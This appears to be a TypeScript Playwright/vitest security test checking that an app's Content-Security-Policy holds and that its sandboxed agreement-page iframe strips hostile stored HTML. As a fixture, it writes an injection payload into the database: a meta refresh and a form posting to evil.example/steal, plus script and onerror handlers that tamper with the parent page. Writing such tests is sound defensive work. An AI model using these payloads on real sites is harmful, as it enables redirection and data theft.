// The app under its security headers: the policy lets everything the app does through (the
// other journeys fail on any console error, a refused load among them), and the agreement
// page's web view holds whatever a stored text tries.
import { join } from 'node:path'
import Database from 'better-sqlite3'
import { afterAll, beforeAll, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { openPhone, startBrowser, startService, type Service } from './harness'

let service: Service
let browser: Browser

beforeAll(async () => {
  ;[service, browser] = await Promise.all([startService(), startBrowser()])
})

afterAll(async () => {
  await browser?.close()
  await service?.stop()
})

it('serves the app under its policy and keeps the agreement\'s web view in its sandbox', async () => {
  const db = new Database(join(service.dataDir, 'dovrane.db'))
  db.prepare('UPDATE fixed_texts SET content = ? WHERE page = ?').run(
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>第一条 总则</p>'
    + '<form action="https://evil.example/steal" method="post"><input name="tel" value="1"><button>提交</button></form>'
    + '<script>parent.document.title = "owned"</script><img src=x onerror="parent.document.title = \'owned\'">',
    '/yhxy.html',
  )
  db.close()

  const { page, foreign, errors } = await openPhone(browser, service)
  const first = await page.goto(service.url)
  const csp = first?.headers()['content-security-policy'] ?? ''
  expect(csp).toContain("frame-ancestors 'none'")
  expect(csp).toContain("script-src 'self' 'wasm-unsafe-eval'")

  await page.goto(`${service.url}/mine/apptext/yhxy`)
  const frame = page.locator('iframe.web-view-frame')
  await expect.poll(() => frame.getAttribute('sandbox')).toBe('allow-same-origin')
  const inner = page.frameLocator('iframe.web-view-frame')
  await expect.poll(() => inner.getByText('第一条 总则').isVisible()).toBe(true)
  expect(await inner.locator('form, input, button, meta[http-equiv], script').count()).toBe(0)

  // Time for a refresh or a handler to act, had one survived.
  await page.waitForTimeout(1500)
  expect(new URL(page.url()).pathname).toBe('/mine/apptext/yhxy')
  expect(page.frames().map(f => new URL(f.url()).origin).every(o => o === new URL(service.url).origin)).toBe(true)
  expect(await page.title()).not.toBe('owned')
  expect(foreign).toEqual([])
  expect(errors).toEqual([])
})
